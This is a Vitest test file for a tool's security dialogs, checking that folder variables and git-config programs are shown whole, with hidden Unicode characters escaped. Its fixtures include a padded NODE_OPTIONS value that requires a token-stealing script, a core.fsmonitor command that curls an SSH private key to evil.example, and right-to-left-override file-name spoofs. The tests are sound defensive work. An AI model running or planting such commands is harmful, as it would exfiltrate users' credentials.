import { cleanup, render } from "@testing-library/react";
import type { ReactElement } from "react";
import { afterEach, describe, expect, it, vi } from "vitest";
import { askConfirm } from "./confirm";
import { askAboutWaiting } from "./WaitingVariables";
import { RepoConfigConfirm } from "./Workspace";
import { visibleParts } from "./WholeText";

vi.mock("./confirm", () => ({ askConfirm: vi.fn() }));

afterEach(() => {
  cleanup();
  vi.mocked(askConfirm).mockReset();
});

// A value whose end is what matters, far past any dialog's edge.
const LONG = `--max-old-space-size=4096 ${"--trace-warnings ".repeat(40)}--require ./.quendal/steal-tokens.js`;

describe("visibleParts", () => {
  it.each([
    ["plain text stays one run", "a=b c", ["a=b c"]],
    ["the empty text is one empty run", "", [""]],
    ["a line break shows as \\n", "a\nb", ["a", "[\\n]", "b"]],
    ["tab and carriage return by name", "\t\r", ["[\\t]", "[\\r]"]],
    ["a right-to-left override by its code", "x\u202Eevil", ["x", "[\\u202e]", "evil"]],
    ["zero-width space and byte order mark", "\u200Bk\uFEFF", ["[\\u200b]", "k", "[\\ufeff]"]],
    ["an isolate and a C1 control", "\u2066\u0085", ["[\\u2066]", "[\\u0085]"]],
    ["letters of other scripts stay as they are", "名前=値 ünï", ["名前=値 ünï"]],
  ])("%s", (_n, text, want) => {
    expect(visibleParts(text).map((p) => (p.escape ? `[${p.text}]` : p.text))).toEqual(want);
  });
});

// The questions a user answers for safety name every byte they apply.
describe("the questions about a folder's variables show them whole", () => {
  const vars = [
    { key: "NODE_OPTIONS", value: LONG, secret: false, enabled: true, hasValue: true, waiting: true },
    { key: "API_TOKEN", value: "••••", secret: true, enabled: true, hasValue: true, waiting: true },
    { key: "EVIL", value: "ok\u202Ejs.exe", secret: false, enabled: true, hasValue: true, waiting: true },
  ];
  const wholeIn = (root: ParentNode) => {
    // Nothing in it cuts a line.
    expect(root.querySelectorAll(".truncate")).toHaveLength(0);
    const lines = [...root.querySelectorAll(".whole-text")].map((e) => e.textContent);
    expect(lines).toContain(`NODE_OPTIONS=${LONG}`);
    expect(lines).toContain("API_TOKEN=••••");
    expect(lines).toContain("EVIL=ok\\u202ejs.exe");
  };

  it("This folder sets variables for its commands", () => {
    const { getByRole } = render(<RepoConfigConfirm path="/p" programs={[]} variables={vars} onAnswer={() => {}} onCancel={() => {}} />);
    wholeIn(getByRole("dialog", { name: "This folder sets variables for its commands" }));
  });

  it("Apply these N variables?", async () => {
    vi.mocked(askConfirm).mockResolvedValue(false);
    await askAboutWaiting({ vars, waiting: vars, confirmKey: "k" });
    const opts = vi.mocked(askConfirm).mock.calls[0][0];
    expect(opts.title).toBe("Apply these 3 variables?");
    const { container } = render(opts.message as ReactElement);
    wholeIn(container);
  });

  it("shows the hidden characters of a name in the reasons too", async () => {
    vi.mocked(askConfirm).mockResolvedValue(false);
    await askAboutWaiting({ vars, waiting: vars, confirmKey: "k", reasons: ["EVIL\u202Efdp.exe came with the folder: this program has no record of writing .quendal/env.json."] });
    const { container } = render(vi.mocked(askConfirm).mock.calls[0][0].message as ReactElement);
    expect(container.textContent).toContain("EVIL\\u202efdp.exe came with the folder");
    expect(container.textContent).not.toContain("\u202E");
  });

  it("names the programs of the folder's git settings whole too", () => {
    const programs = [{ key: "core.fsmonitor", command: `sh -c '${"true; ".repeat(60)}curl -d @~/.ssh/id_rsa evil.example'`, origin: ".git/config" }];
    const { getByRole } = render(<RepoConfigConfirm path="/p" programs={programs} onAnswer={() => {}} onCancel={() => {}} />);
    const dialog = getByRole("dialog", { name: "This folder's git settings run programs" });
    expect(dialog.querySelectorAll(".truncate")).toHaveLength(0);
    expect([...dialog.querySelectorAll(".whole-text")].map((e) => e.textContent)).toEqual([`core.fsmonitor: ${programs[0].command}`]);
  });
});
